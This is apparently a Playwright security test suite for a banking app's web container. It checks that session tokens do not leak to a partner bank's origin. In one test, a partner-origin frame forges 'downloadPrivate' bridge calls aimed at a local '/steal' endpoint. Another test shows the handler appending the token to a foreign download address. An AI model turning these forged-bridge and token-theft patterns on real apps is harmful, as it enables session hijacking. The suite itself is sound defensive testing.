// The session token and the partner bank: a signed-in user goes to the partner bank's pages
// every way the app offers, the partner's page reaches for the bridge, and a private download
// leaves the app. The stand-in's partner bank records any session token that reaches it.
import type { APIRequestContext, BrowserContext, Frame, Page, Request } from './fixtures';
import { expect, resetTokenLeaks, test, tokenLeaks } from './fixtures';
import { signInAs } from './scenario';

// The web build's partner origin (EXPO_PUBLIC_PARTNER_BANK_ORIGIN of scripts/build_web.mjs)
// and the port the stand-in serves it on; Node reaches the same server on 127.0.0.1.
const partnerPort = Number(process.env.PARTNER_BANK_PORT ?? 8788);
const partnerOrigin =
  process.env.EXPO_PUBLIC_PARTNER_BANK_ORIGIN ?? `http://ibank.localhost:${partnerPort}`;
const partnerLoopback = `http://127.0.0.1:${partnerPort}`;

test.beforeEach(async ({ page }) => {
  await page.addInitScript(() => {
    localStorage.setItem('vesk_app_display_intro', 'false');
    localStorage.setItem('vesk_show_agreement', 'false');
  });
});

const webFrames = (page: Page) => page.locator('iframe[data-testid="web-frame"]');
const top = (page: Page) => page.frameLocator('iframe[data-testid="web-frame"] >> nth=-1');

async function topFrame(page: Page): Promise<Frame> {
  const frame = await (await webFrames(page).last().elementHandle())?.contentFrame();
  if (!frame) throw new Error('no web container frame');
  return frame;
}

/**
 * Every message event any document of the context receives, with the address of the
 * document, to look for the token in what reaches foreign pages.
 */
async function watchMessages(context: BrowserContext): Promise<{ url: string; data: string }[]> {
  const seen: { url: string; data: string }[] = [];
  await context.exposeBinding('__veskTokenWatch', ({ frame }, data: string) => {
    seen.push({ url: frame.url(), data });
  });
  await context.addInitScript(() => {
    const report = (window as unknown as { __veskTokenWatch(data: string): void }).__veskTokenWatch;
    window.addEventListener('message', (event) => {
      let data: string;
      try {
        data = typeof event.data === 'string' ? event.data : JSON.stringify(event.data);
      } catch {
        data = String(event.data);
      }
      report(data);
    });
  });
  return seen;
}

/**
 * What a page on the partner's origin can reach of the app, tried from inside it. Returns once
 * the app's page has received the forged calls (`messages` is what `watchMessages` sees), so
 * whatever it would do with them has begun.
 */
async function reachForTheBridge(
  frame: Frame,
  messages: { url: string; data: string }[],
): Promise<Record<string, unknown>> {
  // A call shaped like the bridge's, posted every way a page could: nobody may answer it.
  const call = JSON.stringify({
    id: 1,
    handler: 'downloadPrivate',
    args: [`${partnerLoopback}/steal?x=1`],
    nonce: '',
  });
  const appOrigin = new URL(frame.page().url()).origin;
  const received = () =>
    messages.filter((m) => m.data === call && m.url.startsWith(appOrigin)).length;
  const before = received();
  const tried = await frame.evaluate((forged) => {
    const w = window as unknown as Record<string, unknown>;
    const tried: Record<string, unknown> = {
      origin: location.origin,
      VeskBridge: typeof w.VeskBridge,
      post: typeof w.__veskBridgePost,
      receive: typeof w.__veskBridgeReceive,
      cookie: document.cookie,
    };
    try {
      tried.parent = typeof (window.parent as unknown as Record<string, unknown>).VeskBridge;
    } catch {
      tried.parent = 'blocked';
    }
    window.parent.postMessage(forged, '*');
    window.top?.postMessage(forged, '*');
    return tried;
  }, call);
  await expect
    .poll(received, { message: "the app's page receives both forged bridge calls" })
    .toBe(before + 2);
  return tried;
}

/**
 * Whether the partner bank on this port is this stand-in's (another stand-in on the machine
 * may hold it): a token planted in a request must be recorded.
 */
async function expectRecorderLive(request: APIRequestContext, token: string, user: string) {
  const taken = `the partner bank's port ${partnerPort} must be this stand-in's: free it, or set PARTNER_BANK_PORT and EXPO_PUBLIC_PARTNER_BANK_ORIGIN`;
  await request.get(`${partnerLoopback}/probe?token=${token}`).catch((error: Error) => {
    throw new Error(`${taken} (${error.message})`);
  });
  expect(await tokenLeaks(request), taken).toEqual([
    expect.objectContaining({ places: ['query'], user }),
  ]);
  await resetTokenLeaks(request);
}

test('a signed-in journey through the partner bank leaks no session token', async ({
  page,
  context,
  request,
}) => {
  const token = await signInAs(context, 'zhangwei');
  await expectRecorderLive(request, token, 'u1001');

  const messages = await watchMessages(context);
  const partnerRequests: string[] = [];
  const partnerInFlight = new Set<Request>();
  context.on('request', (r) => {
    if (!r.url().startsWith(partnerOrigin)) return;
    partnerRequests.push(r.url());
    partnerInFlight.add(r);
  });
  const settled = (r: Request) => partnerInFlight.delete(r);
  context.on('requestfinished', settled);
  context.on('requestfailed', settled);
  const popups: Page[] = [];
  context.on('page', (p) => {
    if (p !== page) popups.push(p);
  });

  // 1. The redirect page of the finance tab's partner links.
  await page.goto(
    `/?route=/goto&redirectUrl=${encodeURIComponent(`${partnerOrigin}/loan/apply?id=7`)}`,
  );
  await expect(top(page).locator('#partner-page')).toBeVisible();
  expect(await reachForTheBridge(await topFrame(page), messages)).toEqual({
    origin: partnerOrigin,
    VeskBridge: 'undefined',
    post: 'undefined',
    receive: 'undefined',
    cookie: '',
    parent: 'blocked',
  });

  // 2. A link on a platform page to the partner bank opens in the web container.
  await page.goto('/?open=/tender/notice/detail/T202612001');
  await expect(top(page).locator('#tender-name')).toBeVisible();
  await top(page)
    .locator('body')
    .evaluate((body, address) => {
      body.insertAdjacentHTML('beforeend', `<a id="to-partner" href="${address}">澄屿银行</a>`);
    }, `${partnerOrigin}/loan/contract?from=tender`);
  await top(page).locator('#to-partner').click();
  await expect(top(page).locator('#partner-page')).toContainText('澄屿银行');
  expect((await reachForTheBridge(await topFrame(page), messages)).VeskBridge).toBe('undefined');

  // 3. A private download from a platform page: the token goes to the platform only.
  await page.goto('/?open=/dev/bridge/services');
  await expect(top(page).getByText('下载订单贷合同（需登录）')).toBeVisible();
  const popup = context.waitForEvent('page');
  await top(page).getByText('下载订单贷合同（需登录）').click();
  const download = await popup;
  await download.waitForLoadState();
  expect(new URL(download.url()).origin).toBe(new URL(page.url()).origin);
  await expect(download.locator('#token')).toHaveText(`token: ${token}`);

  // The partner bank did get the pages, and none of their requests carried the token.
  expect(partnerRequests.length).toBeGreaterThan(0);
  await expect
    .poll(() => partnerInFlight.size, { message: 'every request to the partner bank has ended' })
    .toBe(0);
  expect(await tokenLeaks(request)).toEqual([]);
  const foreign = messages.filter((m) => !m.url.startsWith(new URL(page.url()).origin));
  expect(foreign.filter((m) => m.data.includes(token))).toEqual([]);
  expect(popups.map((p) => new URL(p.url()).origin)).toEqual([new URL(page.url()).origin]);
});

test('a platform page handing "downloadPrivate" a foreign address is caught', async ({
  page,
  context,
  request,
}) => {
  await expectRecorderLive(request, await signInAs(context, 'lina'), 'u1002');
  // The popup's icon would carry the token on as the referer, whenever Chromium got round to
  // asking for it (Playwright's routes do not see icon requests): the stand-in's pages name an
  // inline icon, so none is asked for.
  await page.goto('/?open=/dev/bridge/services');
  await expect(top(page).getByText('下载订单贷合同（需登录）')).toBeVisible();
  const popup = context.waitForEvent('page');
  // The handler appends the token to whatever address a platform page gives it.
  const opened = await (
    await topFrame(page)
  ).evaluate(
    (address) =>
      (
        window as unknown as {
          VeskBridge: { callHandler(name: string, ...args: unknown[]): Promise<unknown> };
        }
      ).VeskBridge.callHandler('downloadPrivate', address),
    `${partnerOrigin}/download?file=a.pdf`,
  );
  expect(opened).toBe(true);
  const foreign = await popup;
  await foreign.waitForLoadState();
  await foreign.close();
  await expect
    .poll(() => tokenLeaks(request))
    .toEqual([
      expect.objectContaining({
        url: `${partnerOrigin}/download?file=a.pdf&token=<token>`,
        places: expect.arrayContaining(['query']),
        user: 'u1002',
      }),
    ]);
  // Seen and shown: the journey itself is clean.
  await resetTokenLeaks(request);
});
